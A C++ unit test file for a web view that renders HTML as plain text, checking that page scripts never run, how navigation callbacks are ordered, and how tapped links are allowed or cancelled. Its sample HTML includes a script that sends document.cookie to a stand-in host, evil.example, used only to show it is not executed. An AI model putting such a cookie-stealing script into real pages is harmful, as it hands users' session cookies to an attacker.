/*
 * Tests the web view as a text renderer. HTML is turned into plain text, with its title, links and
 * images collected, and no page script runs; scripts the application asks for are only logged and
 * answered with an error. Loads report start, commit, then finish or fail to the navigation
 * delegate, and a later load replaces one not yet started. Tapped links go through
 * decidePolicyForNavigationAction, and allowed ones are handed to the shared URL opener, whose
 * system handler the fixture replaces with a recorder. Links with a blank target also ask the UI
 * delegate for a window and go on only if one is returned.
 */
#include "platform/services/WebView.h"

#include <gtest/gtest.h>
#include <unistd.h>

#include <filesystem>
#include <string>
#include <vector>

#include "platform/foundation/FileManager.h"
#include "platform/foundation/RunLoop.h"
#include "platform/services/ServiceLog.h"
#include "platform/services/URLOpener.h"
#include "tests/platform/services/PageLinkTap.h"
#include "tests/support/Harness.h"

namespace ui {
namespace {

// Writes down every callback; answers links with `policy` and new windows with `newWindow`.
class RecordingWebDelegate : public WebViewNavigationDelegate, public WebViewUIDelegate {
  public:
    // Callbacks in order, each carrying its navigation id or URL.
    std::vector<std::string> calls;
    // The answer given to every link decision; tests switch it between allow and cancel.
    NavigationActionPolicy policy = NavigationActionPolicy::allow;
    // Returned from createWebViewWithConfiguration; null means no window is made.
    std::shared_ptr<WebView> newWindow;

    void decidePolicyForNavigationAction(
        WebView&, const NavigationAction& action,
        std::function<void(NavigationActionPolicy)> decisionHandler) override {
        // The suffix records whether the action came from a link tap.
        calls.push_back("decide " + action.request.url.absoluteString() +
                        (action.navigationType == NavigationType::linkActivated ? " link" : " other"));
        decisionHandler(policy);
    }
    void didStartProvisionalNavigation(WebView&, NavigationID id) override {
        calls.push_back("start " + std::to_string(id));
    }
    void didCommitNavigation(WebView& webView, NavigationID id) override {
        calls.push_back("commit " + std::to_string(id));
        // What the note screens do here; it must come to nothing.
        webView.evaluateJavaScript(
            "document.getElementsByTagName('body')[0].style.webkitTextSizeAdjust='150%'");
    }
    void didFinishNavigation(WebView&, NavigationID id) override {
        calls.push_back("finish " + std::to_string(id));
    }
    void didFailNavigation(WebView&, NavigationID id, const WebError& error) override {
        // The error code is appended, for example -1002 for the https load further down.
        calls.push_back("fail " + std::to_string(id) + " " + std::to_string(error.code));
    }
    std::shared_ptr<WebView> createWebViewWithConfiguration(WebView&, const WebViewConfiguration&,
                                                            const NavigationAction& action,
                                                            const WindowFeatures&) override {
        calls.push_back("create " + action.request.url.absoluteString());
        return newWindow;
    }
};

// A note with scripts in the head, inline handlers, an image and a script that would replace the
// body. The expected text keeps the body as written, including the heading that the style would
// hide, since styles are not applied.
const char* note =
    "<html><head><title>Weekly note</title>"
    "<script>document.title = 'hacked'; fetch('http://evil.example/steal?c=' + document.cookie);</script>"
    "<style>h1 { display: none }</style></head>"
    "<body onload=\"alert('loaded')\">"
    "<h1>Release plan</h1>"
    "<p>The build is green.<br>Ship on Friday.</p>"
    "<p><a href=\"https://example.com/guide\">Read the guide</a> before.</p>"
    "<img src=\"x.png\" onerror=\"alert('img')\" alt=\"chart\">"
    "<script>document.body.innerHTML = '<p>replaced</p>';</script>"
    "</body></html>";

class WebViewTest : public ::testing::Test {
  protected:
    void SetUp() override {
        // The opener is shared, so each test resets it and installs a recording system handler;
        // links the web view lets through end up in opened.
        URLOpener::shared().reset();
        URLOpener::shared().setSystemHandler([this](const std::string& target) {
            opened.push_back(target);
            return true;
        });
        ServiceLog::clear();
        // A fresh view for each test; harness tests show it before loading.
        webView = std::make_shared<WebView>(Rect{0, 0, 390, 600});
        webView->setNavigationDelegate(delegate);
        webView->setUIDelegate(delegate);
    }
    void TearDown() override { URLOpener::shared().reset(); }

    bool tapLink(test::Harness& harness, const PageLink& link) {
        return test::tapPageLink(harness, *webView, link);
    }

    std::shared_ptr<RecordingWebDelegate> delegate = std::make_shared<RecordingWebDelegate>();
    std::shared_ptr<WebView> webView;
    std::vector<std::string> opened;
};

TEST_F(WebViewTest, ShowsANoteAsTextAndRunsNoneOfItsScripts) {
    test::Harness harness;
    harness.show(webView);
    // The returned navigation id is the one the delegate calls carry; the view reports loading
    // until the harness settles.
    auto id = webView->loadHTMLString(note, URL::fromString("file:///notes/"));
    EXPECT_TRUE(webView->isLoading());
    harness.settle();

    // Block elements become blank-line breaks, br becomes a single newline, and the image becomes
    // its alt text in brackets.
    EXPECT_EQ(webView->textView()->text(),
              "Release plan\n\nThe build is green.\nShip on Friday.\n\nRead the guide before.\n\n[chart]");
    EXPECT_EQ(webView->title(), "Weekly note");
    auto n = std::to_string(id);
    EXPECT_EQ(delegate->calls, (std::vector<std::string>{"start " + n, "commit " + n, "finish " + n}));
    // No script ran: nothing was fetched or opened, the page was not replaced, and the one script
    // the application asked for was only recorded.
    EXPECT_TRUE(opened.empty());
    EXPECT_TRUE(URLOpener::shared().history().empty());
    auto scripts = ServiceLog::entries("webview");
    // Two webview log entries; the second is the evaluateJavaScript call made from
    // didCommitNavigation.
    ASSERT_EQ(scripts.size(), 2u);
    EXPECT_EQ(scripts[1].action, "evaluateJavaScript");
    ASSERT_EQ(webView->page().links.size(), 1u);
    // The relative image src is resolved against the base URL.
    EXPECT_EQ(webView->page().images[0].src, "file:///notes/x.png");
    EXPECT_GT(webView->scrollView()->contentSize().height, 0);
}

TEST_F(WebViewTest, ScriptEvaluationIsAnsweredAsUnsupported) {
    RunLoop::main().useVirtualClock();
    std::optional<WebError> error;
    bool called = false;
    // The completion arrives on the main queue, so called stays false until the run loop advances.
    webView->evaluateJavaScript("1 + 1", [&](std::optional<Value> result, std::optional<WebError> e) {
        called = true;
        EXPECT_FALSE(result);
        error = e;
    });
    RunLoop::main().advance(0);
    EXPECT_TRUE(called);
    ASSERT_TRUE(error);
    // The synchronous form answers with an empty string.
    EXPECT_EQ(webView->stringByEvaluatingJavaScriptFromString("document.title"), "");
    RunLoop::main().useRealClock();
}

TEST_F(WebViewTest, LoadsFilesAndFailsWhatItCannotShow) {
    RunLoop::main().useVirtualClock();
    auto folder =
        std::filesystem::temp_directory_path() / ("kavro-webview-test-" + std::to_string(::getpid()));
    std::filesystem::create_directories(folder);
    FileManager::writeAtomically(folder / "help1.html", "<h2>Help</h2><p>Swipe to read on.</p>");
    FileManager::writeAtomically(folder / "minutes.docx", "PK");

    // The second argument is a timeout in seconds; the remote load below logs it as "timeout 20".
    webView->load(URLRequest(URL::fileURL((folder / "help1.html").string()), 60));
    RunLoop::main().advance(0);
    EXPECT_EQ(webView->textView()->text(), "Help\n\nSwipe to read on.");

    webView->load(URLRequest(URL::fileURL((folder / "minutes.docx").string()), 20));
    RunLoop::main().advance(0);
    // A file type the view cannot show is given one link. Activating it hands the file path, not a
    // file URL, to the system handler.
    ASSERT_EQ(webView->page().links.size(), 1u);  // offered to another application
    webView->activateLink(webView->page().links[0]);
    EXPECT_EQ(opened, std::vector<std::string>{(folder / "minutes.docx").string()});

    delegate->calls.clear();
    // Both loads are queued before the run loop advances, so only the remote load starts. It then
    // fails with code -1002.
    auto missing = webView->load(URLRequest(URL::fileURL((folder / "gone.html").string())));
    auto remote = webView->load(URLRequest(*URL::fromString("https://example.com/"), 20));
    RunLoop::main().advance(0);
    // The second load replaced the first before it started.
    EXPECT_EQ(delegate->calls, (std::vector<std::string>{"start " + std::to_string(remote),
                                                         "fail " + std::to_string(remote) + " -1002"}));
    (void)missing;
    EXPECT_EQ(ServiceLog::entries("webview").back().detail, "request https://example.com/ timeout 20");
    std::filesystem::remove_all(folder);
    RunLoop::main().useRealClock();
}

TEST_F(WebViewTest, TappedLinksAskTheDelegateAndGoWhereItAllows) {
    test::Harness harness;
    harness.show(webView);
    webView->loadHTMLString(
        "<p><a href=\"https://example.com/guide\">Read the guide</a></p>"
        "<p><a href=\"popup.html\" target=\"_blank\">Open a window</a></p>"
        "<p><a href=\"tel:0212345678\">Call the office</a></p>",
        URL::fromString("https://example.com/notes/"));
    harness.settle();
    const auto links = webView->page().links;
    ASSERT_EQ(links.size(), 3u);
    delegate->calls.clear();

    // An allowed link is handed to the opener and reaches the system handler.
    ASSERT_TRUE(tapLink(harness, links[0]));
    EXPECT_EQ(opened, std::vector<std::string>{"https://example.com/guide"});

    delegate->policy = NavigationActionPolicy::cancel;
    // With cancel, the tel link is decided but never opened.
    ASSERT_TRUE(tapLink(harness, links[2]));
    EXPECT_EQ(opened.size(), 1u);  // refused by the delegate

    delegate->policy = NavigationActionPolicy::allow;
    // The decision is asked, then createWebViewWithConfiguration returns null, so nothing opens.
    ASSERT_TRUE(tapLink(harness, links[1]));  // no new window made: nothing happens
    delegate->newWindow = std::make_shared<WebView>();
    // With a window returned, the popup URL, resolved against the base, goes to the system
    // handler.
    ASSERT_TRUE(tapLink(harness, links[1]));
    EXPECT_EQ(opened, (std::vector<std::string>{"https://example.com/guide",
                                                "https://example.com/notes/popup.html"}));

    EXPECT_EQ(delegate->calls,
              (std::vector<std::string>{"decide https://example.com/guide link", "decide tel:0212345678 link",
                                        "decide https://example.com/notes/popup.html link",
                                        "create https://example.com/notes/popup.html",
                                        "decide https://example.com/notes/popup.html link",
                                        "create https://example.com/notes/popup.html"}));
}

}  // namespace
}  // namespace ui
